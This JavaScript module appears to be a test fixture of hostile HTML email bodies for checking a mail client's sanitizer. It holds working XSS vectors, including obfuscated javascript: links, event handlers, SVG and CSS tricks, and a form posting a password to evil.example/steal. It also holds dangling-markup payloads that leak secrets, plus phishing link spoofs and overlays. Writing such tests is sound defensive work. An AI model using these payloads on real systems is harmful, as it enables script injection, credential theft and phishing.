'use strict';
// Hostile mail bodies, each shown through the page's real mail-body path. A payload that ran
// would set window.__pwned; one that navigated would change the page's address or ask for
// evil.example; one that escaped would draw outside the reading pane. shows: a text the
// reader must see; asks: the sites the link check must name for the first link, [claimed, real].
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

module.exports = [
  { name: 'script tags', html: '<p>Hej</p><script>window.__pwned="script"</script><SCRIPT SRC="http://evil.example/x.js"></SCRIPT>' },
  {
    name: 'event handlers in any case',
    html: `<img src="${GIF}" OnErRoR="window.__pwned='onerror'" onload="window.__pwned='onload'">` +
      '<div ONMOUSEOVER="window.__pwned=\'over\'" onclick="window.__pwned=\'click\'" onfocus="window.__pwned=\'focus\'" tabindex="0">Peka här</div>' +
      '<svg onload="window.__pwned=\'svgload\'" width="20" height="20"></svg>' +
      '<details open ontoggle="window.__pwned=\'toggle\'"><summary>Mer</summary>text</details>',
  },
  {
    name: 'javascript: with tabs, newlines, capitals and entities',
    html: '<a href="java&#9;script:window.__pwned=\'tab\'">Länk 1</a> ' +
      '<a href="jav&#10;ascript:window.__pwned=\'nl\'">Länk 2</a> ' +
      '<a href="JAVASCRIPT:window.__pwned=\'caps\'">Länk 3</a> ' +
      '<a href=" &#x0B;&#1;javascript:window.__pwned=\'ctl\'">Länk 4</a> ' +
      '<a href="&#106;avascript:window.__pwned=\'entity\'">Länk 5</a> ' +
      '<a href="vbscript:msgbox(1)">Länk 6</a>',
  },
  {
    name: 'data:text/html addresses',
    html: '<a href="data:text/html,<script>parent.__pwned=\'data\'</script>">Data</a>' +
      '<a href="DATA:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+" target="_blank">Data 2</a>' +
      `<img src="${GIF}" alt="bild">`,
  },
  {
    name: 'expression( and script in style attributes',
    html: '<div style="width: expression(window.__pwned=\'expr\')">Stil 1</div>' +
      '<div style="background:url(javascript:window.__pwned=\'bg\')">Stil 2</div>' +
      '<div style="behavior: url(x.htc)">Stil 3</div><p style="color: #1d5d8a">Vanlig stil</p>',
  },
  {
    name: '@import in style elements',
    html: '<style>@import url("http://evil.example/a.css"); @IMPORT \'http://evil.example/b.css\'; p.ok { color: rgb(0, 128, 0) }</style><p class="ok">Grön</p>',
  },
  {
    name: 'forms and their fields',
    html: '<form action="http://evil.example/steal" method="post"><label>Lösenord <input name="pw" type="password"></label>' +
      '<textarea>x</textarea><select><option>1</option></select><button formaction="http://evil.example/b">Logga in</button></form><p>Efter</p>',
  },
  {
    name: 'iframes, objects and embeds',
    html: '<iframe src="http://evil.example/frame"></iframe><iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>' +
      '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/y.swf"><frameset><frame src="http://evil.example/f"></frameset>',
  },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=http://evil.example/refresh"><p>Vänta</p>' },
  { name: '<base> and a relative link', html: '<base href="http://evil.example/"><a href="sida.html">Relativ länk</a><a href="//evil.example/x">Protokollös</a>' },
  {
    name: 'SVG with scripts, links and animation',
    html: '<svg width="200" height="60" xmlns:xlink="http://www.w3.org/1999/xlink"><script>window.__pwned="svgscript"</script>' +
      '<a xlink:href="javascript:window.__pwned=\'svglink\'"><text x="5" y="15">SVG-länk</text></a>' +
      '<a href="http://evil.example/svg"><text x="5" y="35">SVG 2</text></a>' +
      '<a id="anim"><animate attributeName="href" values="javascript:window.__pwned=\'anim\'"/><set attributeName="href" to="http://evil.example/set"/><text x="5" y="55">SVG 3</text></a>' +
      '<foreignObject><iframe src="http://evil.example/fo"></iframe></foreignObject></svg>',
  },
  {
    name: 'image maps',
    html: `<img src="${GIF}" usemap="#karta" width="120" height="40" alt="karta">` +
      '<map name="karta"><area shape="rect" coords="0,0,60,40" href="javascript:window.__pwned=\'area\'">' +
      '<area shape="rect" coords="60,0,120,40" href="http://evil.example/area" target="_blank"></map>',
  },
  {
    name: ':host styles',
    html: '<style>:host { position: fixed; inset: 0; z-index: 99999; background: red } ' +
      ':host-context(body) { position: fixed !important; top: 0 } :HOST(.mail-body) { transform: scale(5) } ' +
      ':\\68 ost { position: fixed; inset: 0 } & { position: fixed; inset: 0 } :scope { position: fixed; inset: 0 } ' +
      '@media screen { :host { position: fixed; left: -500px } } ' +
      '@scope { :scope { position: fixed; inset: 0 } } p { color: rgb(0, 0, 128) }</style><p>Värd</p>',
  },
  {
    name: 'position:fixed overlays and huge boxes',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.6)">Falsk knapp: Logga in</div>' +
      '<div style="position:absolute;left:-3000px;top:-3000px;width:9000px;height:9000px;background:red"></div>' +
      '<div style="margin-left:-2000px;width:5000px;transform:translateY(-3000px);background:blue">Utanför</div>' +
      '<style>.x { position: fixed; top: 0; left: 0; width: 100vw; height: 100vh }</style><div class="x">Täcker</div>',
  },
  {
    name: 'the body element of the mail',
    html: '<html><head><style>body { position: fixed }</style></head><body onload="window.__pwned=\'bodyload\'" ' +
      'style="position:fixed;inset:0;z-index:99999;background:red">Kropp</body></html>',
  },
  {
    name: 'elements named like DOM methods',
    html: '<form name="querySelectorAll"><input name="remove"><input name="attributes"><input name="nodeType"></form>' +
      '<img name="querySelectorAll" alt=""><img name="body" alt=""><img name="getElementsByTagName" alt="">' +
      '<img name="importNode" alt=""><embed name="createElement"><p>Texten syns ändå.</p>',
    shows: 'Texten syns ändå.',
  },
  {
    name: 'hidden text after and before a link address',
    html: '<p><a href="https://evil.example/login">https://www.bank.se<span style="font-size:0"> x</span></a></p>' +
      '<p><a href="https://evil.example/x"><span style="display:none">Gå till </span>www.bank.se</a></p>',
    shows: 'https://www.bank.se',
    asks: ['bank.se', 'evil.example'],
  },
  {
    name: 'a right-to-left override in a link address',
    html: '<p><a href="https://evil.example/">\u202Ees.knab.www</a></p>',
    asks: ['bank.se', 'evil.example'],
  },
  {
    name: 'rules for the page\'s wrapper',
    html: '<style>.wrap, div { position: fixed !important; inset: 0 !important; height: 21px !important }</style><p>Brevet syns.</p>',
    shows: 'Brevet syns.',
  },
  {
    name: 'unclosed quotes in addresses (dangling markup)',
    html: '<img src=\'http://evil.example/a?<p>Ditt nya lösenord: hemligt123</p><p>Hälsningar, Banken\' alt="">' +
      '<table background=\'http://evil.example/b?\n<p>hemligt456</p>\'><tr><td>Cell</td></tr></table>' +
      '<div style="background-image: url(\'http://evil.example/c?<b>hemligt789</b>">Stil</div>' +
      '<a href="https://evil.example/d?\nhemligt">Länk</a><p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    name: 'HTML nested 10,000 deep',
    html: '<div>'.repeat(5000) + '<span>'.repeat(5000) + 'Längst in.' + '</span>'.repeat(5000) + '</div>'.repeat(5000) + '<p>Efter djupet.</p>',
    shows: 'Längst in.',
  },
];
